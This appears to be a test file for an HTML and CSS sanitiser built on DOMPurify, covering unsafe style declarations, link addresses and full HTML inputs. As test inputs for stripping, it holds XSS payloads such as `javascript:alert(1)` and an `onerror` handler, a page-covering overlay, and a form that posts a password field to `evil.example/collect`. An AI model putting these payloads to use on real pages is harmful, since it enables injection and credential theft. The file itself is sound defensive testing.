/*
 * Exercises the description sanitiser from its smallest rule upwards: one style declaration, a
 * whole style attribute, a link address, and last the HTML that passes through all of them. It
 * needs a browser-like DOM, because styles are read by an element's own style parser and the
 * sanitiser is bound to `window`. Many expected texts therefore show how that parser writes styles
 * back.
 */
import DOMPurify from 'dompurify';
import { cleanStyle, richTextSanitizer, unsafeDeclaration, webAddress } from './rich-text';

/**
 * Built once and shared by the rows of the last table, so its attribute hook is registered a
 * single time.
 */
const sanitize = richTextSanitizer(DOMPurify);

// Placing properties are refused by name whatever the value, so `top: 0px` is unsafe too. For
// margins the minus sign decides, which also catches `var(--pull)` through its dashes. The empty
// `margin-top` stands for a value the parser cannot settle yet, and the backslash in `r\65 d` is
// enough to refuse a plain colour.
test.each([
  ['position', 'fixed', true],
  ['z-index', '9999', true],
  ['inset', '0px', true],
  ['top', '0px', true],
  ['left', '-100px', true],
  ['inset-inline-start', '0px', true],
  ['transform', 'translate(10px)', true],
  ['-webkit-transform', 'scale(9)', true],
  ['translate', '10px', true],
  ['rotate', '10deg', true],
  ['scale', '3', true],
  ['offset-path', 'path("M0 0")', true],
  ['margin-top', '-10px', true],
  ['margin-left', 'calc(-2px)', true],
  ['margin', 'var(--pull)', true],
  ['margin-top', '', true],
  ['background-image', 'url("x.png")', true],
  ['background-image', 'image-set("x.png" 1x)', true],
  ['cursor', 'URL(x.cur), auto', true],
  ['--picture', 'url(x)', true],
  ['color', 'r\\65 d', true],
  ['color', 'red', false],
  ['text-align', 'center', false],
  ['margin-top', '10px', false],
  ['margin', '0px auto', false],
  ['padding-left', '2em', false],
  ['font-size', '0.15rem', false],
])('%s: %s is unsafe: %s', (name, value, unsafe) => {
  expect(unsafeDeclaration(name, value)).toBe(unsafe);
});

// An untouched style comes back exactly as given, without a final semicolon; once something is
// removed, the parser's own spelling is returned. `margin: 0 -10px` is split into four sides,
// right and left go, and top and bottom remain as `0px`. `p\osition` is read as `position` and
// removed, leaving nothing.
test.each([
  ['text-align:center', 'text-align:center'],
  ['color: red; font-weight: bold', 'color: red; font-weight: bold'],
  ['color: red; position: fixed; inset: 0; z-index: 9999', 'color: red;'],
  ['margin: 0 -10px', 'margin-top: 0px; margin-bottom: 0px;'],
  ['margin: 4px; text-align: right', 'margin: 4px; text-align: right'],
  ['transform: translate(0, -100vh); color: blue', 'color: blue;'],
  ['background-image: url(https://x.test/a.png); color: red', 'color: red;'],
  ['p\\osition: fixed', ''],
  ['', ''],
])('the style %j is kept as %j', (style, clean) => {
  expect(cleanStyle(style)).toBe(clean);
});

// The result is the parsed address, so blanks are trimmed and a bare host gains its slash. A
// relative path has no base to resolve against, fails to parse and gives undefined.
test.each([
  ['https://x.test/a?b=1', 'https://x.test/a?b=1'],
  ['  http://x.test ', 'http://x.test/'],
  ['javascript:alert(1)', undefined],
  ['mailto:a@x.test', undefined],
  ['/relative', undefined],
  ['', undefined],
  [null, undefined],
])('the link %j opens at %j', (href, address) => {
  expect(webAddress(href)).toBe(address);
});

// A kept `href` stays as written, without the added slash, since the address is only judged here
// and not replaced.
test.each([
  [
    'a web link keeps its address and title',
    '<a href="https://x.test" title="X">x</a>',
    '<a href="https://x.test" title="X">x</a>',
  ],
  [
    'a link to anything else loses its address',
    '<a href="data:text/html,x">x</a><a href="#top">y</a>',
    '<a>x</a><a>y</a>',
  ],
  [
    'a link never names a frame',
    '<a href="https://x.test" target="_top">x</a>',
    '<a href="https://x.test">x</a>',
  ],
  [
    'a form with its input and button',
    '<form action="https://evil.example/collect"><input name="pwd"><button>Send</button></form>',
    'Send',
  ],
  [
    'frames and objects',
    '<iframe src="https://x.test"></iframe><object data="x"></object><embed src="x">',
    '',
  ],
  ['a style sheet of its own', '<p>a</p><style>*{display:none}</style>', '<p>a</p>'],
  [
    'a paragraph drawn over the page',
    '<p style="position:fixed;inset:0;z-index:9999;background:red">cover</p>',
    '<p style="background: red;">cover</p>',
  ],
  ['negative margins', '<p style="margin-top:-500px">up</p>', '<p>up</p>'],
  ['a style that fetches', '<p style="background-image:url(https://x.test/t.png)">x</p>', '<p>x</p>'],
  ['a page class that could place it', '<p class="adm-mask">x</p>', '<p>x</p>'],
  [
    'style is kept on paragraphs and list items only',
    '<h2 style="color:red">h</h2><div style="color:red">d</div>',
    '<h2>h</h2><div>d</div>',
  ],
  [
    'formatting a description holds',
    '<h3>T</h3><blockquote><p style="text-align:center">q</p></blockquote><ol start="3"><li style="color:red"><strong>b</strong> <em>i</em> <u>u</u> <s>s</s></li></ol><p><font color="#f00" size="3">c</font><br><img src="https://x.test/a.png" alt="a" width="20"></p><table><tbody><tr><td colspan="2">x</td></tr></tbody></table>',
    '<h3>T</h3><blockquote><p style="text-align:center">q</p></blockquote><ol start="3"><li style="color:red"><strong>b</strong> <em>i</em> <u>u</u> <s>s</s></li></ol><p><font color="#f00" size="3">c</font><br><img src="https://x.test/a.png" alt="a" width="20"></p><table><tbody><tr><td colspan="2">x</td></tr></tbody></table>',
  ],
  [
    'attributes of other elements',
    '<img src="x.png" onerror="alert(1)" style="position:fixed" usemap="#m">',
    '<img src="x.png">',
  ],
])('%s', (_what, html, clean) => {
  expect(sanitize(html)).toBe(clean);
});
